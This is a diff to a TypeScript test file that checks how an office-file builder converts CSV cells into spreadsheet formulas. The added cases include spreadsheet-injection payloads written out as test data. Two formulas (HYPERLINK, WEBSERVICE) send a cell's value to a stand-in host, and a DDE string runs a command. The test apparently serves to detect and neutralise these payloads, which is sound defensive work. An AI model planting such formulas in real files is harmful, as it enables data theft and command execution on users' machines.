@@ -13,7 +13,7 @@ import { partsOf, validationErrors } from "../test-support/office-files.ts";
 import { buildDocxFromToolInput, describeUnshownText, type DocumentInput } from "./docx.ts";
 import { buildPptxFromToolInput, describeUnshown } from "./pptx.ts";
 import { buildXlsxFromToolInput, describeUnshownCells } from "./xlsx.ts";
-import { typedColumns } from "./xlsx-table.ts";
+import { describeFormulaTexts, typedColumns } from "./xlsx-table.ts";
 
 const texts = (node: unknown) => collectOfficeText(node).join("|");
 
@@ -390,6 +390,25 @@ describe("workbooks", () => {
       "",
     ]);
     expect(cells[1]?.value).toBeNull();
+  });
+
+  test.each([
+    ["=SUM(B2:B2)", "SUM(B2:B2)"],
+    ['="0012"', '"0012"'],
+    ["='My Sheet'!B2", "'My Sheet'!B2"],
+    ['=HYPERLINK("https://a.example/?"&B2)', undefined],
+    ['=SUM(B2,_xlfn.WEBSERVICE("https://a.example/?"&B2))', undefined],
+    ["='https://a.example/[a.xlsx]S'!A1", undefined],
+    ["=cmd|'/C calc'!A0", undefined],
+    ["=== Part two ===", undefined],
+  ])("of a CSV, %s becomes the formula %s", (text, formula) => {
+    const csv = `Name,Amount,Note\nAda,30.50,"${text.replaceAll('"', '""')}"`;
+    const { worksheets } = buildXlsxFromToolInput({ csv });
+    const [, amount, note] = worksheets[0]!.rows[1]!.cells;
+    expect(amount?.value).toBe(30.5);
+    expect(note?.formula).toBe(formula);
+    if (!formula) expect(note?.value).toBe(text);
+    expect(describeFormulaTexts(worksheets)).toMatch(formula ? /^$/ : /: C2\./);
   });
 
   test("amounts are read as their column writes them, and a total shows the cents of each", () => {
